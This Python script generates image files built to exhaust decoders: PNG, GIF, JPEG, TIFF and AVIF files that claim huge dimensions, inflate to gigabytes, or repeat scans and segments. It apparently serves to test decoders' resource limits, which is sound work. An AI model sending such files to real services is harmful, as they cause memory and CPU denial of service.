#!/usr/bin/env python3
"""Writes small files that decode to far more memory or time than their size says.

  make_bombs.py png-interlaced WIDTH HEIGHT OUT   16-bit RGB Adam7 PNG, every pixel black
  make_bombs.py gif WIDTH HEIGHT OUT              a GIF of one frame that claims the size
  make_bombs.py jpeg-claim JPEG WIDTH HEIGHT OUT  the progressive JPEG given, its frame header
                                                  made to claim the size (so its data is short)
  make_bombs.py jpeg-scans SIDE COUNT OUT         a grey progressive JPEG of SIDE x SIDE whose
                                                  AC scan, a few bytes that cover every block,
                                                  is repeated until it has COUNT scans
  make_bombs.py png-text COUNT MB OUT             a 16x16 PNG with COUNT text chunks (zTXt and
                                                  iTXt in turn), each inflating to MB MB
  make_bombs.py tiff-repeated WIDTH HEIGHT OUT    a G4 TIFF whose first size tags say WIDTH x
                                                  HEIGHT and whose repeated ones say 100x100
  make_bombs.py tiff-byte-size OUT                a G4 TIFF of 100x100 whose width is a BYTE tag
                                                  with other bytes after it in its value field
  make_bombs.py avif-ispe AVIF WIDTH HEIGHT OUT   the AVIF given, its every ispe made to say
                                                  WIDTH x HEIGHT
  make_bombs.py jpeg-markers JPEG COUNT OUT       the JPEG given with COUNT APP1 segments of
                                                  64 KB before its own, which decoders keep
"""
import struct
import sys
import zlib


def png_chunk(kind, data):
    return struct.pack(">I", len(data)) + kind + data + struct.pack(">I", zlib.crc32(kind + data))


def zeros_deflated(count):
    """A zlib stream of count zero bytes, made from one repeated piece instead of compressing
    them all."""
    piece = 1 << 20
    compressor = zlib.compressobj(9)
    head = compressor.compress(bytes(piece)) + compressor.flush(zlib.Z_SYNC_FLUSH)
    unit = compressor.compress(bytes(piece)) + compressor.flush(zlib.Z_SYNC_FLUSH)
    again = compressor.compress(bytes(piece)) + compressor.flush(zlib.Z_SYNC_FLUSH)
    assert unit == again, "the deflate of a run of zeros does not repeat"
    whole, rest = divmod(count, piece)
    assert whole >= 1
    # The rest is deflated after the same history of zeros, and ends the stream.
    out = [head] + [unit] * (whole - 1)
    out.append(compressor.compress(bytes(rest)) + compressor.flush(zlib.Z_FINISH)[:-4])
    adler = (count % 65521) << 16 | 1  # zeros leave a at 1 and add 1 to b each byte
    return b"".join(out) + struct.pack(">I", adler)


def png_interlaced(width, height):
    passes = [(0, 0, 8, 8), (4, 0, 8, 8), (0, 4, 4, 8), (2, 0, 4, 4), (0, 2, 2, 4), (1, 0, 2, 2),
              (0, 1, 1, 2)]
    raw = 0
    for x0, y0, dx, dy in passes:
        columns = (width - x0 + dx - 1) // dx
        rows = (height - y0 + dy - 1) // dy
        if columns > 0 and rows > 0:
            raw += rows * (1 + columns * 6)
    data = zeros_deflated(raw)
    return (b"\x89PNG\r\n\x1a\n" +
            png_chunk(b"IHDR", struct.pack(">IIBBBBB", width, height, 16, 2, 0, 0, 1)) +
            png_chunk(b"IDAT", data) + png_chunk(b"IEND", b""))


def png_text(count, megabytes):
    raw = b"".join(b"\0" + bytes([200, 40, 40]) * 16 for _ in range(16))
    chunks = []
    text = zeros_deflated(megabytes << 20)
    for i in range(count):
        if i % 2 == 0:
            chunks.append(png_chunk(b"zTXt", b"Comment%d\0\0" % i + text))
        else:
            chunks.append(png_chunk(b"iTXt", b"Comment%d\0\1\0en\0\0" % i + text))
    return (b"\x89PNG\r\n\x1a\n" +
            png_chunk(b"IHDR", struct.pack(">IIBBBBB", 16, 16, 8, 2, 0, 0, 0)) + b"".join(chunks) +
            png_chunk(b"IDAT", zlib.compress(raw)) + png_chunk(b"IEND", b""))


def tiff_g4(size_entries, height):
    # One all-white G4 row code after another would take the decoder over every row; a few
    # bytes of them suffice, as the decoder allocates for the size before it reads them.
    data = b"\x00\x10\x01" * 8
    entries = size_entries + [(258, 3, 1), (259, 3, 4), (262, 3, 0), (273, 4, 0), (277, 3, 1),
                              (278, 4, height), (279, 4, len(data))]
    ifd_size = 2 + 12 * len(entries) + 4
    data_at = 8 + ifd_size
    ifd = struct.pack("<H", len(entries))
    for tag, kind, value in entries:
        value = data_at if tag == 273 else value
        packed = struct.pack("<HH", value, 0) if kind == 3 else struct.pack("<I", value)
        if kind == 1:  # one byte, and what a reader of four would take for more
            packed = struct.pack("<BBBB", value, 0x10, 0, 0)
        ifd += struct.pack("<HHI", tag, kind, 1) + packed
    return b"II*\0" + struct.pack("<I", 8) + ifd + struct.pack("<I", 0) + data


def tiff_repeated(width, height):
    return tiff_g4([(256, 4, width), (257, 4, height), (256, 4, 100), (257, 4, 100)], height)


def tiff_byte_size():
    return tiff_g4([(256, 1, 100), (257, 4, 100)], 100)


def avif_ispe(data, width, height):
    out = bytearray(data)
    at = out.find(b"ispe")
    assert at >= 0, "no ispe"
    while at >= 0:
        out[at + 8:at + 16] = struct.pack(">II", width, height)
        at = out.find(b"ispe", at + 4)
    return bytes(out)


def gif(width, height):
    return (b"GIF89a" + struct.pack("<HHBBB", width, height, 0x80, 0, 0) + b"\0\0\0\xff\xff\xff" +
            b"\x2c" + struct.pack("<HHHHB", 0, 0, width, height, 0) + b"\x02\x02\x44\x01\x00" +
            b"\x3b")


def jpeg_claim(data, width, height):
    out = bytearray(data)
    for sof in (b"\xff\xc2", b"\xff\xc0"):
        at = out.find(sof)
        if at >= 0:
            out[at + 5:at + 9] = struct.pack(">HH", height, width)
            return bytes(out)
    raise SystemExit("no frame header")


class Bits:
    """Entropy-coded bytes: bits from the top, a zero stuffed after each 0xFF, ones to pad."""

    def __init__(self):
        self.out, self.value, self.count = bytearray(), 0, 0

    def put(self, value, count):
        self.value, self.count = self.value << count | value, self.count + count
        while self.count >= 8:
            self.count -= 8
            byte = self.value >> self.count & 0xFF
            self.out.append(byte)
            if byte == 0xFF:
                self.out.append(0)
        self.value &= (1 << self.count) - 1

    def end(self):
        if self.count:
            self.put((1 << (8 - self.count)) - 1, 8 - self.count)
        return bytes(self.out)


def segment(marker, data):
    return bytes([0xFF, marker]) + struct.pack(">H", len(data) + 2) + data


def jpeg_scans(side, count):
    blocks = ((side + 7) // 8) ** 2
    # One DC symbol (no difference) and one AC symbol (a run of 2^14 + 14 bits of empty blocks),
    # each coded by the single bit 0.
    tables = (segment(0xC4, b"\x00" + bytes([1] + [0] * 15) + b"\x00") +
              segment(0xC4, b"\x10" + bytes([1] + [0] * 15) + b"\xe0"))
    head = (segment(0xDB, b"\x00" + bytes([1] * 64)) +
            segment(0xC2, struct.pack(">BHHB", 8, side, side, 1) + b"\x01\x11\x00") + tables)
    dc = segment(0xDA, b"\x01\x01\x00\x00\x00\x00") + bytes((blocks + 7) // 8)
    bits = Bits()
    for _ in range((blocks + 32766) // 32767):
        bits.put(0, 1)
        bits.put(16383, 14)
    ac = segment(0xDA, b"\x01\x01\x00\x01\x3f\x00") + bits.end()
    return b"\xff\xd8" + head + dc + ac * (count - 1) + b"\xff\xd9"


def jpeg_markers(data, count):
    return data[:2] + segment(0xE1, b"Exif\0\0" + bytes(65533 - 6)) * count + data[2:]


def main(argv):
    kind = argv[1]
    if kind == "png-interlaced":
        out = png_interlaced(int(argv[2]), int(argv[3]))
    elif kind == "png-text":
        out = png_text(int(argv[2]), int(argv[3]))
    elif kind == "tiff-repeated":
        out = tiff_repeated(int(argv[2]), int(argv[3]))
    elif kind == "tiff-byte-size":
        out = tiff_byte_size()
    elif kind == "avif-ispe":
        out = avif_ispe(open(argv[2], "rb").read(), int(argv[3]), int(argv[4]))
    elif kind == "gif":
        out = gif(int(argv[2]), int(argv[3]))
    elif kind == "jpeg-claim":
        out = jpeg_claim(open(argv[2], "rb").read(), int(argv[3]), int(argv[4]))
    elif kind == "jpeg-markers":
        out = jpeg_markers(open(argv[2], "rb").read(), int(argv[3]))
    elif kind == "jpeg-scans":
        out = jpeg_scans(int(argv[2]), int(argv[3]))
    else:
        raise SystemExit("unknown kind " + kind)
    with open(argv[-1], "wb") as f:
        f.write(out)


if __name__ == "__main__":
    main(sys.argv)
